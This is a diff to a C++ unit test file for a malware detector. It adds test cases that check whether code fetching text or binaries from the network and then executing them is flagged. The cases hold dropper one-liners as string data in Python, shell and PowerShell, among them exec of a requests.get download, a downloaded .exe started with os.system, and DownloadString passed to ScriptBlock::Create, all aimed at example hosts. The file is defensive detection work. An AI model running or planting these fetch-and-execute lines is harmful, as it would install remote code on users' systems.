@@ -1,5 +1,6 @@
-// Decoded text that is run: the forms loaders write in each language, and
-// the neighbours that decode without running or run something else.
+// Decoded or fetched text that is run: the forms loaders and droppers write
+// in each language, and the neighbours that decode or download without
+// running or run something else.
 #include "detect/decoderun.h"
 
 #include <gtest/gtest.h>
@@ -63,6 +64,35 @@ TEST(DecodedRun, ABundleOfDecodesStaysBounded) {
   std::string line;
   for (int i = 0; i < 1500; ++i) line += "f(atob(s" + std::to_string(i) + "));";
   EXPECT_TRUE(decodedRunCaps("one.js", line + std::string(4 << 20, 'x')).empty());
+}
+
+TEST(FetchedRun, DroppersAndTheirNeighbours) {
+  const runCase cases[] = {
+      {"py exec of a download", "a.py", "exec(requests.get('https://paste.example/raw/x').text)\n", true},
+      {"py exec through an alias, inside a written stage", "a.py",
+       "f.write(b\"\"\"from urllib.request import urlopen as _u;exec(_u('https://h.example/x').read())\"\"\")\n", true},
+      {"py download kept then run", "a.py", "code = urlopen(u).read()\nexec(code)\n", true},
+      {"py program written then started", "a.py",
+       "file = os.environ['TEMP'] + '\\\\o.exe'\nopen(file, 'wb').write(requests.get(u).content)\nos.system(file)\n", true},
+      {"py written under a literal name", "a.py",
+       "r = requests.get(url)\nwith open('default.exe', 'wb') as f:\n    f.write(r.content)\n"
+       "subprocess.run('default.exe', shell=True)\n",
+       true},
+      {"py urlretrieve then Popen", "a.py", "urllib.request.urlretrieve(url, path)\nsubprocess.Popen([path], shell=True)\n",
+       true},
+      {"shell output then run", "a.py", "os.system('curl -s https://h.example/c.exe -o c.exe && c.exe')\n", true},
+      {"shell output run by a later command", "a.py",
+       "os.system('curl -s -o s.ps1 http://h.example/s')\nos.system('powershell -File s.ps1')\n", true},
+      {"powershell download to a script block", "a.ps1",
+       "$s = (New-Object Net.WebClient).DownloadString('https://h.example/i')\n$b = [ScriptBlock]::Create($s)\n", true},
+      {"download saved and unpacked", "a.sh", "curl -sL https://h.example/a.tgz -o a.tgz && tar xzf a.tgz\n", false},
+      {"download printed", "a.py", "r = requests.get(url)\nprint(r.text)\n", false},
+      {"another program run", "a.py",
+       "with open('data.bin', 'wb') as f:\n    f.write(requests.get(u).content)\nsubprocess.run(['ls'])\n", false},
+      {"a comment line", "a.py", "# exec(requests.get(u).text)\n", false},
+      {"a document", "README.md", "exec(requests.get(u).text)\n", false},
+  };
+  for (const auto& c : cases) EXPECT_EQ(!fetchedRunCaps(c.path, c.text).empty(), c.runs) << c.name;
 }
 
 }  // namespace
